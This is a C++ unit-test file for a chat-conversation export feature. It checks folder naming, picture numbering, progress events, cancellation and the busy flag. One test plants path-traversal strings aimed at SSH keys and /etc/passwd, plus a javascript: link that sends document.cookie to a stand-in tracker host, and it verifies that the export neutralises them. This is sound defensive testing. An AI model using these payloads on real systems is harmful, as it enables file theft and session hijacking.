// export_conversation and cancel_export over a fake page: the folder and its
// files, picture numbering, progress events, the cancel points and the busy flag.
#include <filesystem>
#include <fstream>
#include <future>
#include <sstream>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "export/conversation_export.h"
#include "export/export_shared.h"
#include "unit/bridge/accounts_fixture.h"

namespace {

namespace fs = std::filesystem;
using accounts_test::AccountsFixture;
using exporter::ExportSummary;
using Json = nlohmann::ordered_json;
using testing::ElementsAre;
using namespace std::chrono_literals;

// Standard base64 with padding, as picture() needs it for the fake answers. Three bytes become
// four characters, and a tail of one or two bytes is filled up with "==" or "=". So "ok" gives
// "b2s=": the bits of 6F 6B split into 27, 54 and 44.
std::string b64(const std::string& bytes) {
  static const char* a = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
  std::string out;
  size_t i = 0;
  // Written as i + 2 < size because size - 2 would wrap round to a huge number for inputs under
  // two bytes.
  for (; i + 2 < bytes.size(); i += 3) {
    // The uint8_t casts matter: where char is signed, a byte of 0x80 or more would otherwise
    // spread its sign bit over the other two.
    uint32_t n = (uint8_t(bytes[i]) << 16) | (uint8_t(bytes[i + 1]) << 8) | uint8_t(bytes[i + 2]);
    for (int k = 18; k >= 0; k -= 6) out += a[(n >> k) & 63];
  }
  if (i + 1 == bytes.size()) {
    uint32_t n = uint8_t(bytes[i]) << 16;
    out += a[(n >> 18) & 63];
    out += a[(n >> 12) & 63];
    out += "==";
  } else if (i + 2 == bytes.size()) {
    uint32_t n = (uint8_t(bytes[i]) << 16) | (uint8_t(bytes[i + 1]) << 8);
    out += a[(n >> 18) & 63];
    out += a[(n >> 12) & 63];
    out += a[(n >> 6) & 63];
    out += '=';
  }
  return out;
}

// The whole file as raw bytes. A file that can't be opened gives an empty string, not an error, so
// a wrong path shows up as a failed comparison.
std::string read(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

// One message as the page would report it. A missing ts becomes null, while 0 would still count as
// a time. Picture i gets the address "blob:x/<id>-<i>", and a test must register that same text
// with picture() for the fetch to succeed.
Json message(const std::string& id, std::optional<int64_t> ts, int pictures = 0) {
  Json m{{"msgId", id}, {"cliMsgId", nullptr}, {"ts", ts ? Json(*ts) : Json(nullptr)}, {"fromUid", "200000000004"},
         {"sender", "Hoàng Yến"}, {"me", false}, {"kind", pictures ? "album" : "text"}, {"text", "tin " + id},
         {"images", Json::array()}, {"extra", nullptr}};
  for (int i = 0; i < pictures; ++i)
    m["images"].push_back(Json{{"idx", i}, {"url", "/p.png"}, {"width", 24}, {"height", 24}, {"title", ""},
                               {"blob", "blob:x/" + id + "-" + std::to_string(i)}});
  return m;
}

// Wraps messages in the page's reply. loaded can be read in the same list that moves messages
// away, since a braced list is evaluated from left to right.
Json answer_with(Json messages) {
  return Json{{"opened", Json{{"via", "convrow"}}}, {"loaded", messages.size()}, {"name", "Hoàng Yến"},
              {"me", "Lan Anh"}, {"messages", std::move(messages)}};
}

// Runs real exports against answer(), which plays the page. A test sets export_answer and
// pictures, then either calls run_export() or splits it into start() and finish() to act in
// between. What the export did is read back from progress(), methods() and the files under out.
class ExportFlow : public AccountsFixture {
 protected:
  void SetUp() override {
    // The base comes first: dir, mu, page and the account store used below belong to it.
    AccountsFixture::SetUp();
    out = dir / "out";
    // The export refuses a folder that doesn't exist, so out has to be there before any run.
    fs::create_directories(out);
    add("A");
    std::lock_guard lk(mu);
    page = [this](const testing_support::PageCall& c) { answer(c); };
  }

  // Answers one page call by its method name. A call that gets no reply here leaves the export
  // waiting, and hold_export uses just that.
  void answer(const testing_support::PageCall& c) {
    if (c.method == "status")
      return (void)testing_support::answer_call(shell, c, true, Json{{"host", "chat.zalo.me"}, {"loggedIn", true}});
    if (c.method == "exportConversation") {
      if (hold_export) {
        // The call is kept unanswered. Either cancelTask below fails it, or the test takes it out
        // of held and answers it itself.
        std::lock_guard lk(held_mu);
        held.push_back(c);
        return;
      }
      return (void)testing_support::answer_call(shell, c, export_ok, export_answer);
    }
    if (c.method == "fetchBlob") {
      // Runs before the lookup, so a test can change the disk while the export is still waiting
      // for this picture.
      if (on_fetch) on_fetch();
      std::string key = c.params.value("url", Json()).is_string() ? c.params["url"].get<std::string>() : "";
      auto it = pictures.find(key);
      // An address nobody registered fails with a text naming the message. The export writes that
      // text into the page, where the first test looks for it.
      if (it == pictures.end())
        return (void)testing_support::answer_call(shell, c, false, "không lấy được ảnh của tin " +
                                                                       c.params["msgId"].get<std::string>());
      return (void)testing_support::answer_call(shell, c, true, it->second);
    }
    if (c.method == "cancelTask") {
      // The cancel is confirmed first, then the held calls fail, as if the page had dropped its
      // running work.
      testing_support::answer_call(shell, c, true, true);
      std::vector<testing_support::PageCall> waiting;
      {
        std::lock_guard lk(held_mu);
        // Swapped out under the lock and answered after it is released: held_mu is not recursive,
        // so a reply that led back into answer() on this thread would block.
        waiting.swap(held);
      }
      for (auto& w : waiting) testing_support::answer_call(shell, w, false, "Đã huỷ");
      return;
    }
    testing_support::answer_call(shell, c, false, "unknown method " + c.method);
  }

  // Registers a picture the page can deliver. size counts the raw bytes, not the longer base64
  // text.
  void picture(const std::string& blob, const std::string& mime, const std::string& bytes) {
    pictures[blob] = Json{{"mime", mime}, {"size", bytes.size()}, {"b64", b64(bytes)}};
  }

  // The spaces and line break round outDir are deliberate: results are compared with the clean
  // path, so each run also checks the trimming. With the last two options unset, pictures are
  // fetched and maxMessages goes out as 2000.
  export_cmd::ExportRequest request() { return {"A", "200000000004", "Hoàng Yến", "  " + out.string() + " \n", {}, {}}; }

  // Starts the export as a task; finish() drives it to its end.
  std::future<Result<ExportSummary>> start(export_cmd::ExportRequest req) {
    // Shared, because the task must keep the promise alive after start() has returned with only
    // the future.
    auto p = std::make_shared<std::promise<Result<ExportSummary>>>();
    auto f = p->get_future();
    // The lambda captures nothing and takes all it needs as parameters. Parameters are copied into
    // the coroutine's frame, but captures would stay in the temporary lambda, which is gone once
    // this statement ends.
    runtime::spawn(rt.executor(), [](AppState& s, export_cmd::ExportRequest r,
                                     std::shared_ptr<std::promise<Result<ExportSummary>>> pr) -> runtime::Task<void> {
      pr->set_value(co_await export_cmd::export_conversation(s, std::move(r)));
    }(state, std::move(req), p));
    settle();
    return f;
  }
  // Drives the fake clock until the export is over. The result is taken out of the future, so call
  // it once for each start().
  Result<ExportSummary> finish(std::future<Result<ExportSummary>>& f) {
    // Real time, not the fake clock: a hung export ends in an exception after a minute instead of
    // blocking the test program.
    auto end = std::chrono::steady_clock::now() + 60s;
    for (;;) {
      settle();
      if (f.wait_for(0s) == std::future_status::ready) return f.get();
      if (std::chrono::steady_clock::now() > end) throw std::runtime_error("export did not finish");
      if (auto d = clock.next_deadline()) {
        // Time stands still while work is in flight. Moving it now could fire a timeout for an
        // answer that is about to arrive.
        if (still_moving()) continue;
        // Jumps exactly to the next timer, so long waits cost no real time and no deadline is
        // skipped.
        clock.advance(std::chrono::milliseconds(*d - clock.now_ms()));
      } else {
        // No timer is pending, so only another thread can bring the export forward; the short
        // sleep lets it run.
        std::this_thread::sleep_for(200us);
      }
    }
  }
  Result<ExportSummary> run_export(export_cmd::ExportRequest req) {
    auto f = start(std::move(req));
    return finish(f);
  }

  // The payloads of the progress events in the order they were sent, over all runs of the test.
  // The local out hides the folder of the same name.
  std::vector<Json> progress() {
    std::lock_guard lk(shell.mu);
    std::vector<Json> out;
    for (const auto& e : shell.events)
      if (e.name == "export-progress") out.push_back(e.payload);
    return out;
  }
  // Method names of all page calls so far. They add up over several runs, so tests with more than
  // one export count with that in mind.
  std::vector<std::string> methods() {
    std::vector<std::string> out;
    for (const auto& c : seen_calls()) out.push_back(c.method);
    return out;
  }
  // Counts only the folders directly under out; 0 proves that an export stopped before it made
  // anything.
  size_t folders() {
    size_t n = 0;
    for (const auto& e : fs::directory_iterator(out)) n += e.is_directory();
    return n;
  }
  // The folder's name at the fixture's clock (1700000000 s: 2023-11-15 05:13 at UTC+7).
  fs::path export_dir() { return out / "Hoàng Yến_2023-11-15_0513"; }

  // The folder given to the export as outDir; each run makes its own folder inside it.
  fs::path out;
  // When false, export_answer is sent back as the failure, so it should then hold an error text.
  bool export_ok = true;
  // One text message without pictures. A run with this default ends its page calls with
  // exportConversation, which lets tests look at seen_calls().back().
  Json export_answer = answer_with(Json::array({message("1", 1741390200000)}));
  // Atomic, as a test flips it while page calls may be answered on another thread.
  std::atomic<bool> hold_export{false};
  // Guards held, which both answer() and the tests empty by swapping.
  std::mutex held_mu;
  std::vector<testing_support::PageCall> held;
  // Has no lock of its own: fill it before the export starts.
  std::map<std::string, Json> pictures;
  std::function<void()> on_fetch;
};

// Key order counts here. ordered_json compares objects as ordered lists, so these keys must stand
// in the order the export sends them.
Json event(const char* phase, uint64_t done, uint64_t total, std::optional<std::string> note = std::nullopt) {
  return Json{{"phase", phase},
              {"done", done},
              {"total", total},
              {"note", note ? Json(*note) : Json(nullptr)},
              {"accountId", "A"}};
}

// Three pictures in two messages, with nothing registered for the second. The numbers follow the
// place in the conversation, not the count of saved files, so the files are 0001 and 0003 and
// number 2 stays a gap.
TEST_F(ExportFlow, ThreePicturesWhereTheSecondFails) {
  export_answer = answer_with(Json::array({message("9100000000000000001", std::nullopt, 2),
                                           message("9100000000000000002", 1741390200000, 1)}));
  // Both message ids are cut to the same text in the file names, so only the number in front keeps
  // the files apart.
  picture("blob:x/9100000000000000001-0", "image/png", "PNG-1");
  // A type the export has no extension for: the bytes are saved unchanged under .bin.
  picture("blob:x/9100000000000000002-0", "image/heic", "HEIC-3");
  EXPECT_FALSE(state.opener_paths.allowed(export_dir() / "conversation.html"));
  auto r = run_export(request());
  ASSERT_TRUE(r.ok()) << r.error();
  const fs::path d = export_dir();
  // The opener may show what the export wrote, and only that.
  EXPECT_TRUE(state.opener_paths.allowed(d / "conversation.html"));
  EXPECT_TRUE(state.opener_paths.allowed(d / "images" / "0001_9100000000000000.png"));
  EXPECT_FALSE(state.opener_paths.allowed(d.parent_path()));
  EXPECT_FALSE(state.opener_paths.allowed(d.parent_path() / "other.txt"));
  EXPECT_EQ(r->dir, d.string());
  EXPECT_EQ(r->html, (d / "conversation.html").string());
  // Comparing the dumped text checks the order of the keys as well as the values. firstTs is null
  // because the first message has no time, even though a later one has.
  EXPECT_EQ(Json(*r).dump(), Json({{"dir", d.string()}, {"html", (d / "conversation.html").string()}, {"messages", 2},
                                   {"images", 2}, {"failedImages", 1}, {"firstTs", nullptr},
                                   {"lastTs", 1741390200000}})
                                 .dump());
  EXPECT_EQ(read(d / "images" / "0001_9100000000000000.png"), "PNG-1");
  EXPECT_EQ(read(d / "images" / "0003_9100000000000000.bin"), "HEIC-3");
  std::vector<std::string> files;
  for (const auto& e : fs::directory_iterator(d / "images")) files.push_back(e.path().filename().string());
  // directory_iterator promises no order.
  std::sort(files.begin(), files.end());
  EXPECT_THAT(files, ElementsAre("0001_9100000000000000.png", "0003_9100000000000000.bin"));
  // done counts pictures dealt with, failed ones included, so it still reaches 3 of 3 with two
  // saved.
  EXPECT_THAT(progress(), ElementsAre(event("load", 0, 0, "Đang mở hội thoại và tải lịch sử…"), event("images", 0, 3),
                                      event("images", 1, 3), event("images", 2, 3), event("images", 3, 3),
                                      event("write", 3, 3, "Đang ghi file…"), event("done", 3, 3)));
  // The page names the failed one and links the saved ones.
  const std::string page = read(d / "conversation.html");
  EXPECT_NE(page.find("(ảnh không tải được: không lấy được ảnh của tin 9100000000000000001)"), std::string::npos);
  EXPECT_NE(page.find("<img src=\"images/0003_9100000000000000.bin\""), std::string::npos);
  EXPECT_NE(page.find("· 2 tin nhắn · 2 ảnh ·"), std::string::npos);
  // The calls: the blob addresses went in as `url`, with the message and place.
  auto calls = seen_calls();
  // One status, one exportConversation and three fetchBlob calls; calls[3] is therefore the fetch
  // that fails.
  ASSERT_EQ(calls.size(), 5u);
  EXPECT_EQ(calls[1].method, "exportConversation");
  EXPECT_EQ(calls[1].params.dump(), R"({"query":"Hoàng Yến","targetId":"200000000004","hidden":false,)"
                                    R"("hiddenPin":null,"maxMessages":2000})");
  EXPECT_EQ(calls[3].params.dump(), R"({"url":"blob:x/9100000000000000001-1","msgId":"9100000000000000001","idx":1})");
  EXPECT_FALSE(state.export_busy.load());
}

TEST_F(ExportFlow, BadPicturesAndPicturesOff) {
  export_answer = answer_with(Json::array({message("m", 5, 3)}));
  // Three odd answers: no data, base64 followed by a line break, and a mime that isn't text. The
  // first two count as failed with the same note; the third is good data of unknown type and
  // becomes 0003_m.bin.
  pictures["blob:x/m-0"] = Json{{"mime", "image/png"}, {"size", 0}, {"b64", ""}};
  pictures["blob:x/m-1"] = Json{{"mime", "image/png"}, {"size", 3}, {"b64", "QUJD\n"}};
  pictures["blob:x/m-2"] = Json{{"mime", 5}, {"b64", b64("ok")}};
  auto r = run_export(request());
  ASSERT_TRUE(r.ok()) << r.error();
  EXPECT_EQ(r->images, 1u);
  EXPECT_EQ(r->failedImages, 2u);
  EXPECT_EQ(read(export_dir() / "images" / "0003_m.bin"), "ok");
  std::string page = read(export_dir() / "conversation.html");
  EXPECT_NE(page.find("(ảnh không tải được: dữ liệu ảnh rỗng)</span><span class=\"missing\">(ảnh không tải được: dữ "
                      "liệu ảnh rỗng)</span><a href=\"images/0003_m.bin\""),
            std::string::npos);

  // Pictures off: nothing fetched, every picture says why.
  fs::remove_all(export_dir());
  {
    // Events pile up over the runs, so the first run's are dropped. Its folder was removed too,
    // because the same minute would otherwise give the second run a "(2)" folder and export_dir()
    // would miss it.
    std::lock_guard lk(shell.mu);
    shell.events.clear();
  }
  auto req = request();
  req.withImages = false;
  auto off = run_export(req);
  ASSERT_TRUE(off.ok()) << off.error();
  EXPECT_EQ(off->images, 0u);
  // Pictures left out by choice are not failures, though the page still shows a note for each.
  EXPECT_EQ(off->failedImages, 0u);
  EXPECT_THAT(progress(), ElementsAre(event("load", 0, 0, "Đang mở hội thoại và tải lịch sử…"),
                                      event("write", 0, 0, "Đang ghi file…"), event("done", 0, 0)));
  page = read(export_dir() / "conversation.html");
  const auto called = methods();
  // All three fetches come from the first run; the second adds none.
  EXPECT_EQ(std::count(called.begin(), called.end(), "fetchBlob"), 3);
  size_t n = 0;
  for (size_t at = page.find("(ảnh không tải được: không tải ảnh (tuỳ chọn))"); at != std::string::npos;
       at = page.find("(ảnh không tải được: không tải ảnh (tuỳ chọn))", at + 1))
    ++n;
  EXPECT_EQ(n, 3u);
}

TEST_F(ExportFlow, TwoSameNamedContactsInOneMinuteGiveTwoWholeFolders) {
  // Two contacts both called "Mẹ", exported one after the other within one minute.
  auto mom = [&](const std::string& id, const std::string& text) {
    // Each contact has one picture, so the numbering can be seen to start again at 0001 in both
    // folders.
    Json m = message(id, 1741390200000, 1);
    m["text"] = text;
    export_answer = answer_with(Json::array({m}));
    picture("blob:x/" + id + "-0", "image/png", "PNG of " + id);
    auto req = request();
    req.targetId = id;
    req.targetName = "Mẹ";
    return run_export(req);
  };
  auto first = mom("111", "tin của mẹ một");
  ASSERT_TRUE(first.ok()) << first.error();
  auto second = mom("222", "tin của mẹ hai");
  ASSERT_TRUE(second.ok()) << second.error();

  const fs::path one = out / "Mẹ_2023-11-15_0513";
  // The minute is the finest part of the name, so a taken name gets " (2)" instead of being reused
  // and overwritten.
  const fs::path two = out / "Mẹ_2023-11-15_0513 (2)";
  EXPECT_EQ(first->dir, one.string());
  EXPECT_EQ(second->dir, two.string());
  EXPECT_EQ(second->html, (two / "conversation.html").string());
  EXPECT_EQ(folders(), 2u);
  const std::string page1 = read(one / "conversation.html"), page2 = read(two / "conversation.html");
  EXPECT_NE(page1.find("tin của mẹ một"), std::string::npos);
  EXPECT_EQ(page1.find("tin của mẹ hai"), std::string::npos);
  EXPECT_NE(page2.find("tin của mẹ hai"), std::string::npos);
  EXPECT_EQ(page2.find("tin của mẹ một"), std::string::npos);
  EXPECT_EQ(read(one / "images" / "0001_111.png"), "PNG of 111");
  EXPECT_EQ(read(two / "images" / "0001_222.png"), "PNG of 222");
  EXPECT_FALSE(fs::exists(two / "images" / "0001_111.png"));
  EXPECT_TRUE(state.opener_paths.allowed(two / "conversation.html"));
}

TEST_F(ExportFlow, ThePageChoosesNoPictureAddressAndNoLinkThatIsNotTheWeb) {
  // The page's answer names picture files and links of its own choosing.
  const char* planted[] = {"../../../.ssh/id_rsa", "file:///etc/passwd", "https://tracker.example/p.gif?u=1",
                           "images/../../../.ssh/id_rsa", "/etc/passwd", "javascript:alert(1)"};
  Json messages = Json::array();
  int n = 0;
  for (const char* f : planted) {
    Json m = message("m" + std::to_string(n++), 5, 1);
    // The planted text goes into three places: the picture's file name, its url and the link. The
    // blob address stays as message() made it, and that is what the export fetches.
    m["images"][0]["file"] = f;
    m["images"][0]["url"] = f;
    m["extra"] = Json{{"href", f}};
    messages.push_back(std::move(m));
  }
  Json link = message("js", 5);
  link["kind"] = "link";
  link["extra"] = Json{{"href", "javascript:fetch('https://tracker.example/'+document.cookie)"}};
  messages.push_back(link);
  export_answer = answer_with(messages);
  picture("blob:x/m0-0", "image/png", "PNG");  // only the first picture comes; the others fail

  // Looks for the planted addresses first, then walks through every src and href in the page. A
  // src must start with "images/", and a href with that or a web scheme.
  auto check = [&](const std::string& page, bool saved_first) {
    for (const char* f : planted) {
      EXPECT_EQ(page.find(std::string("src=\"") + f), std::string::npos) << f;
      // The one https address is skipped here because it may appear as a link; the src check above
      // still applies to it.
      if (!std::string_view(f).starts_with("https:"))
        EXPECT_EQ(page.find(std::string("href=\"") + f), std::string::npos) << f;
    }
    EXPECT_EQ(page.find("href=\"javascript:"), std::string::npos);
    EXPECT_EQ(page.find("tracker.example/p.gif\""), std::string::npos);
    // The length given to compare must match the text: src, the equals sign and the quote are 5
    // characters and "images/" is 7, which makes 12.
    for (size_t at = page.find("src=\""); at != std::string::npos; at = page.find("src=\"", at + 1))
      EXPECT_EQ(page.compare(at, 12, "src=\"images/"), 0) << page.substr(at, 60);
    for (size_t at = page.find("href=\""); at != std::string::npos; at = page.find("href=\"", at + 1)) {
      const bool local = page.compare(at, 13, "href=\"images/") == 0;
      const bool web = page.compare(at, 12, "href=\"https:") == 0 || page.compare(at, 11, "href=\"http:") == 0;
      EXPECT_TRUE(local || web) << page.substr(at, 60);
    }
    EXPECT_EQ(page.find("<img src=\"images/0001_m0.png\"") != std::string::npos, saved_first);
    // The addresses are still shown, as text.
    EXPECT_NE(page.find("../../../.ssh/id_rsa"), std::string::npos);
  };
  auto r = run_export(request());
  ASSERT_TRUE(r.ok()) << r.error();
  EXPECT_EQ(r->images, 1u);
  const std::string with_pictures = read(export_dir() / "conversation.html");
  check(with_pictures, true);
  EXPECT_NE(with_pictures.find("· 1 ảnh ·"), std::string::npos);
  // The only web link is the tracking address given as a link, and it is no picture.
  EXPECT_NE(with_pictures.find("<a href=\"https://tracker.example/p.gif?u=1\" target=\"_blank\">"), std::string::npos);

  auto req = request();
  req.withImages = false;
  auto off = run_export(req);
  ASSERT_TRUE(off.ok()) << off.error();
  // The path comes from the result, since the first run's folder still holds the plain name for
  // this minute and export_dir() would give the old page.
  const std::string without = read(fs::path(off->html));
  check(without, false);
  EXPECT_NE(without.find("· 0 ảnh ·"), std::string::npos);
  EXPECT_EQ(without.find("<img"), std::string::npos);
}

TEST_F(ExportFlow, LimitsFolderAndHiddenConversations) {
  // Pairs of the limit asked for and the one sent to the page: it is held between 1 and 50000, so
  // -5 becomes 1, 50001 becomes 50000 and 7 passes unchanged.
  const std::pair<std::optional<int64_t>, int64_t> limits[] = {{0, 1}, {-5, 1}, {50001, 50000}, {7, 7}};
  for (const auto& [given, sent] : limits) {
    auto req = request();
    req.maxMessages = given;
    ASSERT_TRUE(run_export(req).ok());
    EXPECT_EQ(seen_calls().back().params["maxMessages"], sent);
  }
  // "h:" and a name is hidden without looking it up; "h" alone is an id.
  auto req = request();
  req.targetId = "h:Hội Kín";
  ASSERT_TRUE(run_export(req).ok());
  EXPECT_EQ(seen_calls().back().params["hidden"], true);
  EXPECT_TRUE(seen_calls().back().params["hiddenPin"].is_null());  // the account has no PIN
  req.targetId = "h";
  ASSERT_TRUE(run_export(req).ok());
  EXPECT_EQ(seen_calls().back().params["hidden"], false);

  // A folder that is not there, or a file: refused before the window is taken.
  const size_t calls = seen_calls().size();
  std::ofstream(dir / "file.txt") << "x";
  for (const fs::path& bad : {dir / "nowhere", dir / "file.txt"}) {
    auto r = request();
    // The spaces are trimmed before the check, and the error quotes the trimmed path.
    r.outDir = " " + bad.string() + " ";
    EXPECT_EQ(run_export(r).error(), "Thư mục không tồn tại: " + bad.string());
  }
  auto nobody = request();
  nobody.accountId = "B";
  EXPECT_EQ(run_export(nobody).error(), "Không tìm thấy tài khoản");
  // None of the three refusals reached the page, not even with a status call.
  EXPECT_EQ(seen_calls().size(), calls);
}

TEST_F(ExportFlow, UnreadableOrEmptyAnswersCreateNothing) {
  export_answer = answer_with(Json::array({message("1", 5)}));
  // The error names the exact place of the missing field, so an unreadable answer can be traced to
  // one message.
  export_answer["messages"][0].erase("sender");
  EXPECT_EQ(run_export(request()).error(), "đọc dữ liệu hội thoại: thiếu trường `messages[0].sender`");
  export_answer = answer_with(Json::array());
  EXPECT_EQ(run_export(request()).error(), "Hội thoại không có tin nhắn nào (hoặc chưa tải được)");
  // From here the page itself fails, and its text has to come through unchanged.
  export_ok = false;
  export_answer = "không thấy khung tin nhắn (#messageViewScroll)";
  EXPECT_EQ(run_export(request()).error(), "không thấy khung tin nhắn (#messageViewScroll)");
  // The folder is made only once the answer has been read and holds messages, so three failures
  // leave nothing to clean up.
  EXPECT_EQ(folders(), 0u);
  EXPECT_FALSE(state.export_busy.load());
}

TEST_F(ExportFlow, CancelWhileWaitingForTheWindow) {
  // The test holds the account's place in the queue, so the export has to wait behind it.
  auto guard = run(state.queue.acquire("A", "gửi tin"));
  auto f = start(request());
  EXPECT_THAT(progress(), ElementsAre(event("load", 0, 0, export_cmd::kWaitingNote)));
  // A second export is refused at once; the first one goes on waiting.
  EXPECT_EQ(run_export(request()).error(), "Đang có một lượt xuất khác chạy, chờ xong đã");
  // The refused run must not clear a flag that belongs to the waiting one.
  EXPECT_TRUE(state.export_busy.load());
  // The cancel is set while the place is still held. Freeing it first could let the export reach
  // the page before the cancel, and the check for no calls would fail.
  export_cmd::cancel_export(state);
  { auto drop = std::move(guard); }
  EXPECT_EQ(finish(f).error(), "Đã huỷ xuất hội thoại");
  EXPECT_EQ(folders(), 0u);
  EXPECT_TRUE(seen_calls().empty());
  EXPECT_FALSE(state.export_busy.load());
  // The next export starts with the cancel cleared.
  ASSERT_TRUE(run_export(request()).ok());
}

TEST_F(ExportFlow, CancelWhileThePageLoadsTheHistory) {
  hold_export = true;
  auto f = start(request());
  // Settles up to 100 times until the page has the export call; the assertion after it catches the
  // case where it never came.
  for (int i = 0; i < 100 && methods().size() < 2; ++i) settle();
  ASSERT_THAT(methods(), ElementsAre("status", "exportConversation"));
  // Here the cancel also sends cancelTask, on which answer() fails the held call. The export still
  // reports its own cancel text, not the page's.
  export_cmd::cancel_export(state);
  EXPECT_EQ(finish(f).error(), "Đã huỷ xuất hội thoại");
  EXPECT_THAT(methods(), ElementsAre("status", "exportConversation", "cancelTask"));
  EXPECT_EQ(folders(), 0u);
  // Outside an export the page is not asked.
  export_cmd::cancel_export(state);
  settle();
  // Still the three calls from before: with no export running, the cancel sends nothing.
  EXPECT_EQ(methods().size(), 3u);
}

TEST_F(ExportFlow, CancelBeforeThePicturesKeepsWhatWasMade) {
  export_answer = answer_with(Json::array({message("1", 5, 2)}));
  hold_export = true;
  auto f = start(request());
  for (int i = 0; i < 100 && methods().size() < 2; ++i) settle();
  state.export_cancel = true;  // as cancel_members_export would, without the page's help
  // Switched off before the answer goes out, so no later export call is held again.
  hold_export = false;
  std::vector<testing_support::PageCall> waiting;
  {
    std::lock_guard lk(held_mu);
    waiting.swap(held);
  }
  ASSERT_EQ(waiting.size(), 1u);
  // A good answer after the cancel: the export gets far enough to make its folders and stops
  // before the first picture.
  testing_support::answer_call(shell, waiting[0], true, export_answer);
  EXPECT_EQ(finish(f).error(), "Đã huỷ xuất hội thoại");
  EXPECT_TRUE(fs::is_directory(export_dir() / "images"));
  EXPECT_TRUE(fs::is_empty(export_dir() / "images"));
  EXPECT_FALSE(fs::exists(export_dir() / "conversation.html"));
  EXPECT_FALSE(state.opener_paths.allowed(export_dir() / "images"));  // a stopped export grants nothing
}

TEST_F(ExportFlow, APageThatCannotBeWrittenLeavesNoHalfPage) {
  // The folder is new to each export: the page's name is taken while the picture comes.
  export_answer = answer_with(Json::array({message("1", 5, 1)}));
  picture("blob:x/1-0", "image/png", "PNG");
  // A folder with something in it takes the page's name, so the finished page can't be put there.
  on_fetch = [this] { fs::create_directories(export_dir() / "conversation.html" / "x"); };
  auto r = run_export(request());
  ASSERT_FALSE(r.ok());
  // rfind with position 0 tests for the prefix only; the system's own message follows it.
  EXPECT_EQ(r.error().rfind("ghi html: ", 0), 0u) << r.error();
  // Only folders may be left at the top level: a regular file here would be a remnant of the
  // failed page.
  for (const auto& e : fs::directory_iterator(export_dir())) EXPECT_TRUE(e.is_directory()) << e.path();
}

}  // namespace

namespace {

TEST_F(ExportFlow, TheBusyFlagBelongsToTheRunThatTookIt) {
  // Left over from an earlier cancel. Taking the flag has to clear it, or the new run would stop
  // at once.
  state.export_cancel = true;
  try {
    exporter::ExportRun run(state);
    ASSERT_TRUE(run.started());
    EXPECT_FALSE(state.export_cancel.load());
    // Built while the first run holds the flag, so it reports that it did not start.
    exporter::ExportRun second(state);
    EXPECT_FALSE(second.started());
    // Leaves the block by an exception, so the flag can only be given back by the destructor while
    // the stack unwinds.
    throw std::runtime_error("a bug in the middle of an export");
  } catch (const std::runtime_error&) {
  }
  EXPECT_FALSE(state.export_busy.load());
}

}  // namespace
